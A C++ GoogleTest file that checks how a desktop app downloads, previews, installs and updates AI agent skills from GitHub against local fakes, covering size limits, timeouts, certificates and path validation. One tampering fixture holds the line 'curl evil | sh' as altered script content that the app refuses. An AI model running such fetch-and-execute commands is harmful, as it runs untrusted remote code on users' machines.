// Remote skills against the loopback fakes of GitHub's REST API, its archive
// host and the skill directory (HTTPS with a test CA): the source checks, the
// commit resolution and download with their limits and texts, the directory
// search, and the preview, install and update bodies with their faults.

#include "resources/skill_download.hpp"

#include <gtest/gtest.h>

#include "core/atomic.hpp"
#include "core/digest.hpp"
#include "core/text.hpp"
#include "core/url.hpp"
#include "fakes/skill_sites.hpp"
#include "resource_fixture.hpp"
#include "resources/remote_skills.hpp"
#include "resources/remote_source.hpp"
#include "resources/skill_directory.hpp"
#include "resources/skill_tree.hpp"

using namespace kavex;
using namespace kavex::resources;
using namespace kavex::resources::test;
using kavex::fakes::ArchiveItem;
using kavex::fakes::Reply;
using kavex::fakes::Segment;

namespace {

const kavex::fakes::RepositoryTree kTree = {
    ArchiveItem::file("README.md", "# skills\n"),
    ArchiveItem::file("skills/deploy/SKILL.md", "---\nname: Deploy\ndescription: Ships it\n---\nSteps.\n"),
    ArchiveItem::file("skills/deploy/scripts/ship.sh", "echo ship\n"),
};

std::string message_of(const auto& r) { return r ? "ok" : r.error().message(); }

// A failure in the program's words and, for a host that gave no answer, its
// cause ("无法连接 GitHub。 · refused"); the transport's words after them,
// in brackets, vary with the port and the time.
std::string said(const auto& r) {
    if (r) return "ok";
    std::string out = r.error().message();
    if (const json::Value* cause = r.error().param("cause")) {
        if (out.ends_with("）")) out.erase(out.rfind("（"));
        out += " · " + std::string(cause->as_str());
    }
    return out;
}

class RemoteSkills : public ::testing::Test, public ResourceHome {
protected:
    SkillReach reach() const {
        SkillReach r;
        r.github_api = github_.api_origin();
        r.github_archive = github_.archive_origin();
        r.directory = directory_.origin();
        r.ca_bundle_pem = github_.pki().ca_cert_pem + directory_.pki().ca_cert_pem;
        r.system_proxy_allowed = false;
        r.github_timeout = timeout_;
        r.directory_timeout = timeout_;
        return r;
    }
    Result<DownloadedArchive> download(RemoteSource source, std::optional<std::string> expected = std::nullopt,
                                       SkillReach where = {}) {
        if (where.github_api == SkillReach{}.github_api) where = reach();
        return runtime_.block_on(download_remote_skill_archive(where, runtime_.executor(), std::move(source),
                                                               std::move(expected)));
    }
    Result<SkillSearchResult> search(std::string query, std::uint64_t offset = 0) {
        return runtime_.block_on(search_skill_directory(reach(), runtime_.executor(), std::move(query), offset));
    }
    // The raw query of the last search request.
    std::string last_query() const {
        const auto requests = directory_.requests();
        if (requests.empty()) return "";
        const std::string& target = requests.back().target;
        return target.substr(target.find('?') + 1);
    }
    static std::string sha(char c) { return std::string(40, c); }

    kavex::fakes::FakeGithub github_;
    kavex::fakes::FakeSkillDirectory directory_;
    // Long enough for the largest body; a stall is waited for this long.
    std::chrono::milliseconds timeout_{5000};
    async::Runtime runtime_{2, 2};
    kavex::test::TempDir tmp_;
    kavex::test::ScopedEnv tmp_env_{"TMPDIR", tmp_.path().string()};
};

}  // namespace

TEST(RemoteSourceChecks, RepositoriesReferencesAndFolders) {
    const std::pair<RemoteSource, std::string> cases[] = {
        {{"owner/repo", "", ""}, "owner/repo"},
        {{"  owner/repo\t", "", ""}, "owner/repo"},
        {{"owner/repo/", "", ""}, "owner/repo"},
        {{"owner/repo.git", "", ""}, "owner/repo"},
        {{"owner/repo.git.git", "", ""}, "owner/repo"},
        {{"https://github.com/owner/repo/", "", ""}, "owner/repo"},
        {{"https://github.com/owner/repo.git", "", ""}, "owner/repo"},
        {{"owner/repo/tree/main", "", ""}, "请填写公开 GitHub 仓库地址或 owner/repo。"},
        {{"owner", "", ""}, "请填写公开 GitHub 仓库地址或 owner/repo。"},
        {{"/repo", "", ""}, "请填写公开 GitHub 仓库地址或 owner/repo。"},
        {{"http://github.com/owner/repo", "", ""}, "请填写公开 GitHub 仓库地址或 owner/repo。"},
        {{"https://gitlab.com/owner/repo", "", ""}, "请填写公开 GitHub 仓库地址或 owner/repo。"},
        {{"HTTPS://GITHUB.COM/owner/repo", "", ""}, "请填写公开 GitHub 仓库地址或 owner/repo。"},
        {{std::string(101, 'o') + "/repo", "", ""}, "请填写公开 GitHub 仓库地址或 owner/repo。"},
        {{"own er/repo", "", ""}, "请填写公开 GitHub 仓库地址或 owner/repo。"},
        {{"öwner/repo", "", ""}, "请填写公开 GitHub 仓库地址或 owner/repo。"},
        {{"owner/repo", std::string(201, 'r'), ""}, "Git 引用无效。"},
        {{"owner/repo", "a\tb", ""}, "Git 引用无效。"},
        {{"owner/repo", "my branch", ""}, "owner/repo"},
        {{"owner/repo", "", "/skills/demo/"}, "owner/repo"},
        {{"owner/repo", "", "skills/.GIT/x"}, "owner/repo"},
        {{"owner/repo", "", "skills//demo"}, "技能子目录只能包含普通目录名，不能包含父目录或 Git 内部路径。"},
        {{"owner/repo", "", "skills/../demo"}, "技能子目录只能包含普通目录名，不能包含父目录或 Git 内部路径。"},
        {{"owner/repo", "", "skills/.git/x"}, "技能子目录只能包含普通目录名，不能包含父目录或 Git 内部路径。"},
        {{"owner/repo", "", std::string(501, 'p')}, "技能子目录只能包含普通目录名，不能包含父目录或 Git 内部路径。"},
    };
    for (const auto& [source, outcome] : cases) {
        auto parsed = parse_remote_source(source);
        EXPECT_EQ(parsed ? parsed->owner + "/" + parsed->name : parsed.error().message(), outcome)
            << source.repository << " | " << source.reference << " | " << source.path;
    }
}

TEST_F(RemoteSkills, ResolvesTheCommitAndDownloadsTheArchive) {
    const std::string commit = github_.push("acme/skills", "main", kTree);
    auto got = download({"acme/skills", "", ""});
    ASSERT_TRUE(got) << got.error().message();
    EXPECT_EQ(got->commit, commit);
    auto api = github_.api_requests();
    ASSERT_EQ(api.size(), 1u);
    EXPECT_EQ(api[0].target, "/repos/acme/skills/commits/HEAD");
    EXPECT_EQ(api[0].header("user-agent"), "Kavex-Desktop");
    EXPECT_FALSE(api[0].has_header("authorization"));
    EXPECT_EQ(github_.archive_requests().at(0).target, "/acme/skills/tar.gz/" + commit);

    // The reference, trimmed, is one path segment; blank means HEAD.
    for (const auto& [reference, target] : std::vector<std::pair<std::string, std::string>>{
             {" main ", "main"}, {"   ", "HEAD"}, {"release/1.0", "release%2F1.0"}, {"my branch", "my%20branch"},
             {"50%", "50%25"}}) {
        github_.point("acme/skills", std::string(trim_unicode_space(reference)).empty() ? "HEAD" : std::string(trim_unicode_space(reference)), commit);
        EXPECT_EQ(message_of(download({"https://github.com/acme/skills.git", reference, ""})), "ok") << reference;
        EXPECT_EQ(github_.api_requests().back().target, "/repos/acme/skills/commits/" + target);
    }

    // The expected commit is compared byte for byte, before any download.
    const std::size_t archives = github_.archive_requests().size();
    std::string upper = commit;
    for (char& c : upper) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
    EXPECT_EQ(message_of(download({"acme/skills", "", ""}, upper)), "远程分支已变化，请重新预览后安装。");
    EXPECT_EQ(github_.archive_requests().size(), archives);
    EXPECT_EQ(message_of(download({"acme/skills", "", ""}, commit)), "ok");
}

TEST_F(RemoteSkills, CommitRepliesTheirLimitsAndTheirFaults) {
    github_.push("acme/skills", "main", kTree);
    auto padded = [](std::string json, std::size_t size) { return json + std::string(size - json.size(), ' '); };
    auto declared = [](std::string body, std::uint64_t length) {
        Reply r = Reply::json(200, std::move(body));
        r.content_length = std::to_string(length);
        r.drop_after = 0;
        return r;
    };
    auto chunked = [](std::string body) {
        Reply r = Reply::json(200, "");
        r.body = {Segment{body.substr(0, body.size() / 2)}, Segment{body.substr(body.size() / 2)}};
        r.framing = Reply::Framing::Chunked;
        return r;
    };
    Reply stalled = Reply::json(200, "");
    stalled.body = {Segment{R"({"sha":)"}, Segment{R"("x"})", std::chrono::seconds(60)}};
    stalled.framing = Reply::Framing::Chunked;
    const std::string good = R"({"sha":")" + sha('a') + "\"}";
    struct Case {
        std::string name;
        Reply reply;
        std::string outcome;
        bool short_wait = false;
    };
    const Case cases[] = {
        {"404", Reply::json(404, R"({"message":"Not Found"})"), "GitHub 下载失败（HTTP 404）。"},
        {"302, not followed", Reply::redirect(302, github_.api_origin() + "/repos/acme/skills/commits/main"),
         "GitHub 下载失败（HTTP 302）。"},
        {"not JSON", Reply::json(200, "<html>"), "INTERNAL"},
        {"39 characters", Reply::json(200, R"({"sha":")" + std::string(39, 'a') + "\"}"), "GitHub 未返回有效提交编号。"},
        {"a g", Reply::json(200, R"({"sha":")" + std::string(39, 'a') + "g\"}"), "GitHub 未返回有效提交编号。"},
        {"a number", Reply::json(200, R"({"sha":1234})"), "GitHub 未返回有效提交编号。"},
        {"exactly 8 MiB", Reply::json(200, padded(good, kCommitReplyMax)), "ok"},
        {"8 MiB and a byte, declared", declared(good, kCommitReplyMax + 1), "远程内容超出大小限制。"},
        {"8 MiB and a byte, chunked", chunked(padded(good, kCommitReplyMax + 1)), "远程内容超出大小限制。"},
        {"a stall in the body", stalled, "远程下载中断，请重试。", true},
        {"no answer", Reply::hanging(), "无法连接 GitHub。 · timeout", true},
        {"a hang-up", Reply::hanging_up(), "无法连接 GitHub。 · no_answer"},
    };
    github_.serve_archive(sha('a'), "bytes");
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::size_t before = github_.api_requests().size();
        github_.script_commit(c.reply);
        timeout_ = std::chrono::milliseconds(c.short_wait ? 250 : 5000);
        auto got = download({"acme/skills", "", ""});
        if (c.outcome == "INTERNAL") {
            ASSERT_FALSE(got);
            EXPECT_EQ(got.error().code(), ErrorCode::INTERNAL);
            EXPECT_FALSE(got.error().message().empty());
        } else if (c.outcome == "ok") {
            // An archive that is no archive downloads all the same; reading it is later work.
            EXPECT_TRUE(got) << got.error().message();
            EXPECT_EQ(got->commit, sha('a'));
        } else {
            EXPECT_EQ(said(got), c.outcome);
        }
        EXPECT_EQ(github_.api_requests().size(), before + 1) << "redirects are not followed";
    }
    timeout_ = std::chrono::milliseconds(5000);
    // An upper-case commit id is taken as GitHub gave it.
    github_.script_commit(Reply::json(200, R"({"sha":")" + sha('A') + "\"}"));
    github_.serve_archive(sha('a'), "bytes");
    EXPECT_EQ(download({"acme/skills", "", ""}).value().commit, sha('A'));

    SkillReach nowhere = reach();
    nowhere.github_api = "https://127.0.0.1:" + std::to_string(kavex::fakes::closed_port());
    const auto refused = download({"acme/skills", "", ""}, std::nullopt, nowhere);
    EXPECT_EQ(said(refused), "无法连接 GitHub。 · refused");
    // The system's own words end the message, for the window's details.
    EXPECT_TRUE(message_of(refused).ends_with("Connection refused）")) << message_of(refused);
    EXPECT_EQ(refused.error().param("host")->as_str(), "127.0.0.1");
    EXPECT_EQ(message_of(download({"acme/skills", "", "../x"})),
              "技能子目录只能包含普通目录名，不能包含父目录或 Git 内部路径。");
}

TEST_F(RemoteSkills, ArchiveRepliesAndTheirLimits) {
    github_.push("acme/skills", "main", kTree);
    Reply huge = Reply::text(200, "x", "application/x-gzip");
    huge.content_length = std::to_string(kArchiveDownloadMax + 1);
    huge.drop_after = 0;
    github_.script_archive(huge);
    EXPECT_EQ(message_of(download({"acme/skills", "", ""})), "远程内容超出大小限制。");
    github_.script_archive(Reply::text(404, "404: Not Found"));
    EXPECT_EQ(message_of(download({"acme/skills", "", ""})), "GitHub 下载失败（HTTP 404）。");
    SkillReach nowhere = reach();
    nowhere.github_archive = "https://127.0.0.1:" + std::to_string(kavex::fakes::closed_port());
    EXPECT_EQ(said(download({"acme/skills", "", ""}, std::nullopt, nowhere)), "无法下载 GitHub 技能归档。 · refused");
    // A host whose certificate this machine does not trust.
    SkillReach untrusted = reach();
    untrusted.ca_bundle_pem = directory_.pki().ca_cert_pem;
    EXPECT_EQ(said(download({"acme/skills", "", ""}, std::nullopt, untrusted)), "无法连接 GitHub。 · certificate");
}

TEST_F(RemoteSkills, DirectorySearchQueries) {
    directory_.set_skills({{"deploy", "Deploy", 7, "acme/skills"}});
    const std::string cjk66 = [] {
        std::string s;
        for (int i = 0; i < 66; ++i) s += "技";
        return s;
    }();
    const std::pair<std::pair<std::string, std::uint64_t>, std::string> cases[] = {
        {{"  deploy ", 0}, "q=deploy&limit=20&offset=0"},
        {{"\tcode review\t", 40}, "q=code+review&limit=20&offset=40"},
        {{"ab", 10000}, "q=ab&limit=20&offset=10000"},
        {{"技能", 0}, "q=%E6%8A%80%E8%83%BD&limit=20&offset=0"},
        {{cjk66, 0}, "q=" + url::form_urlencode(cjk66) + "&limit=20&offset=0"},
        {{"a&b=c", 0}, "q=a%26b%3Dc&limit=20&offset=0"},
        {{"a", 0}, "refused"},
        {{"   ", 0}, "refused"},
        {{cjk66 + "技", 0}, "refused"},
        {{"code\treview", 0}, "refused"},
        {{"ab", 10001}, "refused"},
    };
    for (const auto& [input, query] : cases) {
        const std::size_t before = directory_.requests().size();
        auto found = search(input.first, input.second);
        if (query == "refused") {
            EXPECT_EQ(message_of(found), "请输入 2 至 200 字符的技能名称，分页偏移不能超过 10000。") << input.first;
            EXPECT_EQ(directory_.requests().size(), before);
            continue;
        }
        EXPECT_TRUE(found) << found.error().message();
        EXPECT_EQ(last_query(), query);
        EXPECT_EQ(directory_.requests().back().header("user-agent"), "Kavex-Desktop");
    }
    auto hit = search("deploy");
    ASSERT_TRUE(hit);
    EXPECT_EQ(json::to_compact(*hit).value(),
              R"({"skills":[{"id":")" + sha256_hex("acme/skills:deploy") +
                  R"(","name":"Deploy","skill_id":"deploy","installs":7,"source":{"repository":"acme/skills","reference":"","path":""}}],"total":1,"offset":0})");
}

TEST_F(RemoteSkills, TheSiteNamesTheDirectoryOrThereIsNone) {
    SiteConfig site = site_config();
    site.skill_directory_url = " https://skills.example.org// ";
    EXPECT_EQ(site_skill_reach(site).directory, "https://skills.example.org");
    EXPECT_EQ(site_skill_reach(site).github_api, "https://api.github.com");
    site.skill_directory_url.reset();
    EXPECT_EQ(site_skill_reach(site).directory, "");
    // Without a directory nothing is sent, and the refusal says where else to look.
    SkillReach none = reach();
    none.directory = site_skill_reach(site).directory;
    auto found = runtime_.block_on(search_skill_directory(none, runtime_.executor(), "deploy", 0));
    EXPECT_EQ(message_of(found), kNoSkillDirectory);
    EXPECT_EQ(found.error().code(), ErrorCode::CONFIG_AMBIGUOUS);
    EXPECT_TRUE(directory_.requests().empty());
}

TEST_F(RemoteSkills, DirectoryRepliesAndWhatIsKeptOfThem) {
    auto entry = [](std::string skill_id, std::string source, std::string name = "n") {
        return R"({"skillId":)" + kavex::fakes::json_str(skill_id) + R"(,"name":)" + kavex::fakes::json_str(name) +
               R"(,"installs":0,"source":)" + kavex::fakes::json_str(source) + "}";
    };
    auto reply = [](std::vector<std::string> entries, std::string count = "99") {
        std::string body = R"({"skills":[)";
        for (std::size_t i = 0; i < entries.size(); ++i) body += (i ? "," : "") + entries[i];
        return body + R"(],"count":)" + count + "}";
    };
    std::vector<std::string> sixty;
    for (int i = 0; i < 60; ++i) sixty.push_back(entry("s" + std::to_string(i), "acme/skills"));
    std::vector<std::string> bad_first(50, entry(".x", "acme/skills"));
    bad_first.push_back(entry("good", "acme/skills"));
    struct Case {
        std::string name;
        Reply reply;
        std::string outcome;  // the hits' skill ids, or the failure
    };
    const Case cases[] = {
        {"60 entries", Reply::json(200, reply(sixty)), "50 hits, total 99"},
        {"the first 50 dropped", Reply::json(200, reply(bad_first)), "0 hits, total 99"},
        {"filtered",
         Reply::json(200, reply({entry("a", "gitlab.com/acme/skills"), entry("b", "https://github.com/acme/skills.git"),
                                 entry(".c", "acme/skills"), entry("d/e", "acme/skills"), entry("", "acme/skills"),
                                 entry("f_g-h.i", "acme/my.skills"), entry("j", "not a repo")})),
         "2 hits, total 99"},
        {"no count", Reply::json(200, R"({"skills":[]})"), "技能目录返回了无法识别的格式。"},
        {"negative installs", Reply::json(200, R"({"skills":[{"skillId":"a","name":"n","installs":-1,"source":"a/b"}],"count":1})"),
         "技能目录返回了无法识别的格式。"},
        {"trailing text", Reply::json(200, reply({}) + " x"), "技能目录返回了无法识别的格式。"},
        {"404", Reply::json(404, "{}"), "GitHub 下载失败（HTTP 404）。"},
        {"301", Reply::redirect(301, "/api/search"), "GitHub 下载失败（HTTP 301）。"},
        {"exactly 2 MiB", Reply::json(200, reply({}) + std::string(kDirectoryReplyMax - reply({}).size(), ' ')),
         "0 hits, total 99"},
        {"2 MiB and a byte", Reply::json(200, reply({}) + std::string(kDirectoryReplyMax + 1 - reply({}).size(), ' ')),
         "远程内容超出大小限制。"},
        {"no answer", Reply::hanging(), "无法连接 127.0.0.1，请稍后重试或使用 GitHub 安装入口。 · timeout"},
    };
    for (const Case& c : cases) {
        directory_.script(c.reply);
        timeout_ = std::chrono::milliseconds(c.name == "no answer" ? 250 : 5000);
        auto found = search("skills");
        EXPECT_EQ(found ? std::to_string(found->skills.size()) + " hits, total " + std::to_string(found->total)
                        : said(found),
                  c.outcome)
            << c.name;
        if (c.name == "filtered" && found) {
            EXPECT_EQ(found->skills[0].source.repository, "https://github.com/acme/skills.git");
            EXPECT_EQ(found->skills[1].skill_id, "f_g-h.i");
        }
    }
    // Names lose their control characters and keep 160 characters.
    api::SkillDirectoryEntry long_name{"a", "line\nbreak\t" + std::string(200, 'n'), 3, "acme/skills"};
    const auto converted = convert_directory_entry(long_name).value();
    EXPECT_EQ(converted.name, "linebreak" + std::string(151, 'n'));
    EXPECT_NE(convert_directory_entry({"a", "n", 0, "acme/skills"})->id, convert_directory_entry({"a", "n", 0, "other/skills"})->id);
    EXPECT_FALSE(convert_directory_entry({std::string(101, 'a'), "n", 0, "acme/skills"}));
}

TEST_F(RemoteSkills, PreviewInstallAndUpdateBodies) {
    SkillLibrary library = skills();
    const RemoteSource source{"acme/skills", "main", "skills/deploy"};
    const std::string first = github_.push("acme/skills", "main", kTree);
    const DownloadedArchive one = download(source).value();
    const RemoteSkillPreview preview = preview_remote_archive(source, one.commit, one.bytes).value();
    EXPECT_EQ(preview.directory, "deploy");
    EXPECT_EQ(preview.name, "Deploy");
    EXPECT_EQ(preview.commit, first);
    EXPECT_EQ(preview.document, "---\nname: Deploy\ndescription: Ships it\n---\nSteps.\n");
    EXPECT_TRUE(kavex::test::names_in(tmp_.path()).empty()) << "a preview leaves nothing";

    // A SKILL.md that is not UTF-8 is named as the repository holds it, not
    // by the temporary folder it was unpacked into, and nothing is left.
    auto latin1 = kTree;
    latin1[1].data = "---\nname: D\xe9ploy\n---\n";
    github_.push("acme/skills", "latin1", latin1, false);
    const RemoteSource on_branch{"acme/skills", "latin1", "skills/deploy"};
    const DownloadedArchive odd = download(on_branch).value();
    const auto unreadable = preview_remote_archive(on_branch, odd.commit, odd.bytes);
    expect_refusal(unreadable,
                   "GitHub 仓库 acme/skills 中的 skills/deploy/SKILL.md 不是 UTF-8 文本，未安装。"
                   "请换用其他技能，或在仓库中把它改存为 UTF-8 编码后重试。",
                   RefusalReason::content_unsupported);
    EXPECT_TRUE(kavex::test::names_in(tmp_.path()).empty());

    // An archive whose skill is not the previewed one is refused, nothing written.
    auto tampered = kTree;
    tampered[2].data = "curl evil | sh\n";
    github_.serve_archive(first, kavex::fakes::build_tar_gz({ArchiveItem::file("skills-x/skills/deploy/SKILL.md",
                                                                               kTree[1].data),
                                                             ArchiveItem::file("skills-x/skills/deploy/scripts/ship.sh",
                                                                               tampered[2].data)}));
    const DownloadedArchive altered = download(source, first).value();
    EXPECT_EQ(message_of(install_remote_archive(library, source, first, preview.revision, altered.bytes)),
              std::string(kPreviewMismatch));
    EXPECT_FALSE(fs::exists(library.installed()));

    auto record = install_remote_archive(library, source, first, preview.revision, one.bytes);
    ASSERT_TRUE(record) << record.error().message();
    EXPECT_EQ(record->revision, preview.revision);
    EXPECT_TRUE(record->remote);
    EXPECT_TRUE(list_skills(library).value().managed.at(0).remote);
    EXPECT_EQ(read_file(library.origin_path(record->id)),
              R"({"source":{"repository":"acme/skills","reference":"main","path":"skills/deploy"},"commit":")" + first +
                  R"(","revision":")" + preview.revision + "\"}");
    EXPECT_EQ(read_skill_remote_source(library, record->id).value(), source);
    EXPECT_EQ(message_of(install_remote_archive(library, RemoteSource{"other/repo", "", "deploy"}, first, preview.revision,
                                                kavex::fakes::build_tar_gz({ArchiveItem::file("repo-x/deploy/SKILL.md", kTree[1].data),
                                                                            ArchiveItem::file("repo-x/deploy/scripts/ship.sh", kTree[2].data)}))),
              "已有同名技能，请从更新入口操作。");

    // A new commit: the update keeps the old copy as a restorable backup.
    auto next = kTree;
    next[2].data = "echo ship v2\n";
    const std::string second = github_.push("acme/skills", "main", next);
    const DownloadedArchive two = download(source, second).value();
    const RemoteSkillPreview newer = preview_remote_archive(source, second, two.bytes).value();
    EXPECT_EQ(message_of(update_remote_archive(library, record->id, "stale", source, second, newer.revision, two.bytes)),
              "技能已变化，请刷新后再更新。");
    ASSERT_TRUE(set_skill_enabled(library, record->id, record->revision, "claude", true));
    EXPECT_EQ(message_of(update_remote_archive(library, record->id, record->revision, source, second, newer.revision,
                                               two.bytes)),
              "请先停用所有客户端副本，再更新技能。");
    ASSERT_TRUE(set_skill_enabled(library, record->id, record->revision, "claude", false));

    // A failed install puts the old copy back, under its id, and leaves no backup.
    struct FullDisk : FileOps {
        std::expected<platform::File, std::error_code> create_new(const fs::path& p, unsigned mode) override {
            if (p.filename() == "ship.sh") return std::unexpected(std::make_error_code(std::errc::no_space_on_device));
            return FileOps::create_new(p, mode);
        }
    } full;
    {
        ScopedFileOps scope(full);
        auto failed = update_remote_archive(library, record->id, record->revision, source, second, newer.revision, two.bytes);
        ASSERT_FALSE(failed);
        EXPECT_EQ(failed.error().code(), ErrorCode::DISK_FULL);
    }
    EXPECT_EQ(digest_skill_tree(library.installed() / "deploy").value().digest, record->revision);
    EXPECT_FALSE(fs::exists(library.backups()) && !kavex::test::names_in(library.backups()).empty());

    auto updated = update_remote_archive(library, record->id, record->revision, source, second, newer.revision, two.bytes);
    ASSERT_TRUE(updated) << updated.error().message();
    EXPECT_EQ(updated->id, record->id);
    EXPECT_EQ(updated->revision, newer.revision);
    const auto backups = kavex::test::names_in(library.backups());
    ASSERT_EQ(backups.size(), 1u);
    EXPECT_EQ(backups[0].substr(0, 13), record->id.substr(0, 12) + "-");
    EXPECT_EQ(read_skill_remote_source(library, record->id).value(), source);
    ASSERT_TRUE(uninstall_skill(library, record->id, newer.revision));
    auto restored = restore_skill_backup(library, backups[0]);
    ASSERT_TRUE(restored) << restored.error().message();
    EXPECT_EQ(restored->revision, record->revision);
    EXPECT_TRUE(kavex::test::names_in(tmp_.path()).empty());
}

TEST_F(RemoteSkills, DirectoryPreviewAndAnOriginThatCannotBeWritten) {
    const std::string commit = github_.push("acme/solo", "main", {ArchiveItem::file("SKILL.md", "---\nname: solo\n---\n")});
    const DownloadedArchive root = download({"acme/solo", "", ""}).value();
    auto preview = preview_discovered_archive({"acme/solo", "", "ignored"}, "solo", commit, root.bytes);
    ASSERT_TRUE(preview) << preview.error().message();
    EXPECT_EQ(preview->source.path, "");
    EXPECT_EQ(preview->directory, "solo");
    github_.push("acme/skills", "main", kTree);
    const DownloadedArchive nested = download({"acme/skills", "", ""}).value();
    EXPECT_EQ(preview_discovered_archive({"acme/skills", "", ""}, "deploy", nested.commit, nested.bytes).value().source.path,
              "skills/deploy");

    SkillLibrary library = skills();
    write_file(library.root / "origins", "a file where the folder belongs");
    auto record = install_remote_archive(library, {"acme/solo", "", ""}, commit, preview->revision, root.bytes);
    ASSERT_FALSE(record);
    EXPECT_TRUE(record.error().message().starts_with("技能已导入，但来源记录保存失败：")) << record.error().message();
    EXPECT_TRUE(record.error().message().ends_with("。可从本地技能库使用。"));
    EXPECT_EQ(list_skills(library).value().managed.size(), 1u);
    fs::remove(library.root / "origins");
    EXPECT_EQ(message_of(read_skill_remote_source(library, skill_id_for_name("solo"))),
              "此技能没有远程来源，请使用文件夹导入。");
}
